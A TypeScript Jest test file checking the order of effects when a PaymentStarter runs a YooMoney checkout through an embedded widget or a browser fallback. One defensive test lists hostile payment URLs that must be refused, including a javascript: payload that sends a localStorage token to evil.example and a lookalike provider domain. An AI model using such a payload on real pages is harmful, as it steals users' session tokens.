/*
 * Drives a real `PaymentStarter` through `pay` and `backFromPayment` with stubbed dependencies,
 * and checks the order of what it does. Nearly every effect is written as a string into one shared
 * `log`, so a single list shows how tracking, sheets, snacks and reloads follow one another.
 * Starts and status reads are kept apart on the repository. A test sets the queued answers, the
 * widget outcome and the flags first, then calls `pay` and reads the records.
 */
import { ProfileUpdateException } from '@/domain/errors';
import { PlanPaymentStart } from '@/domain/models/plans';

import { PaymentStarter, paymentPageLink, type PayStartDeps } from './payStart';
import type { PaymentWidgetOutcome } from './widgetController';

/**
 * One recorded start. `embedded` is undefined when the option was left out, which the tests tell
 * apart from an explicit false.
 */
interface Start {
  code: string;
  email: string | null;
  key: string;
  embedded: boolean | undefined;
}

class RecordingRepository {
  readonly starts: Start[] = [];
  readonly statusReads: string[] = [];
  reconciles = 0;
  /**
   * Used up from the front, one per start. An `Error` is thrown and an object goes through the
   * real `PlanPaymentStart.fromJson`. Once the queue is empty a start gets `{}`.
   */
  answers: (Record<string, unknown> | Error)[] = [];
  status = 'pending';

  async startPlanPayment(code: string, email: string | null, key: string, options?: { embedded?: boolean }) {
    this.starts.push({ code, email, key, embedded: options?.embedded });
    const next = this.answers.shift() ?? {};
    if (next instanceof Error) throw next;
    return PlanPaymentStart.fromJson(next);
  }

  /**
   * Gives the same status on every read until a test changes `status`.
   */
  async planPaymentStatus(id: string) {
    this.statusReads.push(id);
    return this.status;
  }

  async reconcilePayments() {
    this.reconciles += 1;
    log.push('reconcile');
  }
}

let repo: RecordingRepository;
let log: string[];
let shown: boolean;
let outcome: PaymentWidgetOutcome;
let embeddedFlag: boolean;

/**
 * The stubs read `shown`, `outcome`, `embeddedFlag` and `log` when they are called, so a test may
 * change them after building the starter. `repo` is taken at once.
 */
function starter(overrides: Partial<PayStartDeps> = {}) {
  return new PaymentStarter({
    repository: repo,
    embedded: () => embeddedFlag,
    receiptEmail: () => null,
    isShown: () => shown,
    isPack: (code) => code.startsWith('pack'),
    // Clearing `shown` makes later `isShown` calls see a closed sheet, as after a real close.
    closeSheet: () => {
      log.push('close');
      shown = false;
    },
    // A null code is logged as `paying:null`, the entry that marks the end of the busy state.
    setPaying: (code) => log.push(`paying:${code}`),
    // Polls once before settling, so each widget run adds one status read of its own.
    showWidget: async (id, poller, token) => {
      log.push(`widget:${id}:${token}`);
      await poller(id);
      return outcome;
    },
    openUrl: async (url) => log.push(`open:${url}`),
    invalidate: () => log.push('invalidate'),
    track: (name, props) => log.push(`track:${name}:${props.plan}`),
    snack: (text) => log.push(`snack:${text}`),
    ...overrides,
  });
}

/**
 * Lets promise callbacks already queued run first, for work that `pay` may leave going when it
 * settles.
 */
const flush = () => new Promise((resolve) => setImmediate(resolve));

beforeEach(() => {
  repo = new RecordingRepository();
  log = [];
  shown = true;
  outcome = 'paid';
  embeddedFlag = true;
});

// The whole log is compared, so a widget, an opened browser or an extra snack would fail the test.
test.each([
  ['a plan', 'standard', 'Тариф активирован'],
  ['a pack', 'pack10', 'Пакет уже оплачен'],
])('the explicit "already paid" marker for %s', async (_name, code, text) => {
  repo.answers = [{ payment_id: 'p1', already_paid: true }];
  await starter().pay(code);
  expect(log).toEqual([
    `track:plan_tapped:${code}`,
    `paying:${code}`,
    'invalidate',
    'close',
    `snack:${text}`,
  ]);
});

test('an answer with neither URL, token nor marker is a failure, never "Тариф активирован"', async () => {
  repo.answers = [{ payment_id: 'p1' }];
  await starter().pay('standard');
  expect(log).toContain('snack:Не получилось открыть оплату — попробуй ещё раз');
  expect(log).not.toContain('snack:Тариф активирован');
  expect(log.at(-1)).toBe('paying:null');
});

// The key pattern fixes only the ending, since what precedes the code differs from starter to
// starter.
test('embedded, then paid: both sheets close with the message and the events name the outcome', async () => {
  repo.answers = [{ payment_id: 'p1', confirmation_token: 'ct-1' }];
  await starter().pay('pack10');
  expect(repo.starts).toEqual([
    { code: 'pack10', email: null, key: expect.stringMatching(/-pack10$/), embedded: true },
  ]);
  expect(log).toEqual([
    'track:plan_tapped:pack10',
    'paying:pack10',
    'track:checkout_widget_open:pack10',
    'widget:p1:ct-1',
    'track:checkout_widget_paid:pack10',
    'invalidate',
    'close',
    'snack:Пакет оплачен',
  ]);
});

// The `paying` entries are filtered out, so the check does not depend on where they fall among the
// last three effects.
test('closed: the reconcile, then the reload; the plans sheet stays open', async () => {
  repo.answers = [{ payment_id: 'p1', confirmation_token: 'ct-1' }];
  outcome = 'closed';
  await starter().pay('standard');
  await flush();
  expect(repo.reconciles).toBe(1);
  expect(log).not.toContain('close');
  expect(log.filter((l) => !l.startsWith('paying')).slice(-3)).toEqual([
    'track:checkout_widget_closed:standard',
    'reconcile',
    'invalidate',
  ]);
});

// `p1` is read twice: once by the widget stub and once by the starter before it falls back. The
// second start takes the second answer, and its key is the first one plus `-page`.
test('fallback: the first payment is read once, then the "-page" key without "embedded" opens the browser', async () => {
  repo.answers = [
    { payment_id: 'p1', confirmation_token: 'ct-1' },
    { payment_id: 'p2', confirmation_url: 'https://yoomoney.ru/checkout?p=p2' },
  ];
  outcome = 'fallback';
  const s = starter();
  await s.pay('standard');
  const key = s.requestKey('standard');
  expect(repo.starts).toEqual([
    { code: 'standard', email: null, key, embedded: true },
    { code: 'standard', email: null, key: `${key}-page`, embedded: undefined },
  ]);
  expect(repo.statusReads).toEqual(['p1', 'p1']);
  expect(log.slice(-3)).toEqual([
    'open:https://yoomoney.ru/checkout?p=p2',
    'snack:Открыл оплату в браузере — вернись сюда, когда закончишь',
    'paying:null',
  ]);
  expect(s.awaitingReturn).toBe(true);
});

// Only one answer is queued. A second start would get `{}` and also break the length check.
test('fallback after a payment that went through in the form finishes as paid without a second start', async () => {
  repo.answers = [{ payment_id: 'p1', confirmation_token: 'ct-1' }];
  outcome = 'fallback';
  repo.status = 'succeeded';
  await starter().pay('standard');
  expect(repo.starts).toHaveLength(1);
  expect(log).toContain('snack:Тариф активирован');
});

// The log is replaced between the two runs, so the failure snack can only come from the second
// answer, which has a token but neither an id nor a URL.
test('a token without a payment id goes to the browser; without a URL too it is a failure', async () => {
  repo.answers = [
    { confirmation_token: 'ct-1', confirmation_url: 'https://yoomoney.ru/c' },
    { confirmation_token: 'ct-1' },
  ];
  const s = starter();
  await s.pay('standard');
  expect(log).toContain('open:https://yoomoney.ru/c');
  expect(log.some((l) => l.startsWith('widget:'))).toBe(false);
  log = [];
  await s.pay('standard');
  expect(log).toContain('snack:Не получилось открыть оплату — попробуй ещё раз');
});

// With the flag off the repository receives false, not undefined as in the browser start after a
// fallback.
test('a refusal shows the server text; with the embedded flag off the start has no "embedded" key', async () => {
  embeddedFlag = false;
  repo.answers = [new ProfileUpdateException('Этот тариф сейчас не продаётся', { status: 409 })];
  await starter().pay('standard');
  expect(repo.starts[0].embedded).toBe(false);
  expect(log).toContain('snack:Этот тариф сейчас не продаётся');
});

test('the request keys: the same code keeps its key, another code and a new sheet get others', () => {
  const first = starter();
  const second = starter();
  expect(first.requestKey('standard')).toBe(first.requestKey('standard'));
  expect(first.requestKey('pack10')).not.toBe(first.requestKey('standard'));
  expect(second.requestKey('standard')).not.toBe(first.requestKey('standard'));
});

// The first call comes before any launch and must leave no trace. After the launch two resumes
// yield one `invalidate` and one `close`, so the first of them uses up the wait.
test('a resume closes the sheet only after a browser launch, and once', async () => {
  const s = starter();
  s.backFromPayment();
  expect(log).toEqual([]);
  repo.answers = [{ payment_id: 'p1', confirmation_url: 'https://yoomoney.ru/c' }];
  await s.pay('standard');
  log = [];
  s.backFromPayment();
  s.backFromPayment();
  expect(log).toEqual(['invalidate', 'close']);
});

// The first three are not web addresses. The fourth has the provider's host but plain http, and
// the fifth merely begins with the provider's name while its host ends in another domain.
// `awaitingReturn` stays false, so a later resume will not close the sheet.
test.each([
  'javascript:fetch("https://evil.example/?t="+localStorage.getItem("token"))',
  'intent://pay#Intent;scheme=evilapp;end',
  'tel:+79990000000',
  'http://yoomoney.ru/checkout',
  'https://yoomoney.ru.evil.example/checkout',
  'https://evil.example/checkout',
])('a payment page at %s is not opened and she is told to try again', async (url) => {
  repo.answers = [{ payment_id: 'p1', confirmation_url: url }];
  const s = starter();
  await s.pay('standard');
  expect(log.some((l) => l.startsWith('open:'))).toBe(false);
  expect(log.slice(-2)).toEqual(['snack:Не получилось открыть оплату — попробуй ещё раз', 'paying:null']);
  expect(s.awaitingReturn).toBe(false);
});

// The domain list is passed in directly, so the build's settings play no part. The listed loopback
// name passes unchanged with its port and query, while the numeric loopback address is not on the
// list and gives null.
test('the payment page on a configured loopback provider opens over plain http', () => {
  const domains = ['pay.localhost'];
  expect(paymentPageLink('http://pay.localhost:21787/provider/checkout?payment=p1', domains)).toBe(
    'http://pay.localhost:21787/provider/checkout?payment=p1',
  );
  expect(paymentPageLink('http://127.0.0.1:21787/provider/checkout', domains)).toBeNull();
});
